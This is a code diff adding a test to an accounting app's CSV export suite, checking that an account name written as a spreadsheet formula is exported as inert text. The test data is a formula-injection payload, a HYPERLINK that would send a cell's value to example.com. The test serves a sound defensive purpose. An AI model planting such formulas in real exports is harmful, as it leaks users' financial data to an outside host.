@@ -44,6 +44,12 @@ test('the trial balance for tax shows a year as it was before closing, however o
   expect(csv()).toBe(before)
 })
 
+test('an account whose name is a formula stays a text in a spreadsheet', () => {
+  post(db, '2025-05-03', ['6600', '1000'], 20_000)
+  change(db, `UPDATE accounts SET name = '=HYPERLINK("https://example.com/?" & D2)' WHERE code = '6600'`)
+  expect(csv()).toContain(`\r\n6600,"'=HYPERLINK(""https://example.com/?"" & D2)",Expense,200.00,,200.00\r\n`)
+})
+
 const retainedIn = (year: number) =>
   taxTrialBalance(db, { year }).rows.flatMap(({ code, type, amount }) =>
     type === 'equity' ? [`${code} ${amount}`] : [],
